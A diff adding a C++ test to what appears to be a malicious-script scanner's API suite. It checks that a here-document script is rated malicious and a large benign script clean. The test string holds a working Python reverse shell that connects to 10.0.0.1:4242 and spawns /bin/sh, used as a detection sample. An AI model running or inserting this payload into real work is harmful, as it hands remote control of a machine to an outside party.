@@ -78,6 +78,23 @@ TEST_F(ScansAgreeApi, ScriptFilesAreJudgedLikeTheirWorstCommand) {
       notes["layers"].end());
 }
 
+// What spans lines is judged too: a here-document is the program its interpreter runs. A long
+// clean script stays clean although no one would type it as one command line.
+TEST_F(ScansAgreeApi, ScriptFilesAreAlsoJudgedWhole) {
+  const std::string heredoc =
+      "#!/bin/sh\necho start\npython3 - <<'PY'\nimport socket,os,pty\n"
+      "s=socket.socket();s.connect((\"10.0.0.1\",4242))\nos.dup2(s.fileno(),0)\n"
+      "pty.spawn(\"/bin/sh\")\nPY\necho done\n";
+  const auto reply = upload("setup.sh", heredoc).json();
+  EXPECT_EQ(reply["threat_level"], "MALICIOUS") << reply.dump();
+  EXPECT_NE(reply.dump().find("Reverse shell"), std::string::npos) << reply.dump();
+
+  std::string big = "#!/bin/bash\n# ##########################\n";
+  while (big.size() < 100 * 1024) big += "echo \"step\" && ls -la /tmp | grep -c foo || true\n";
+  const auto clean = upload("big.sh", big).json();
+  EXPECT_EQ(clean["threat_level"], "CLEAN") << clean.dump();
+}
+
 TEST_F(ScansAgreeApi, AnEmptyCommandIsRefused) {
   for (const char* cmd : {"\"\"", "''", "\" '' \"", "\xc2\xa0", "\xe3\x80\x80 ``"}) {
     SCOPED_TRACE(cmd);
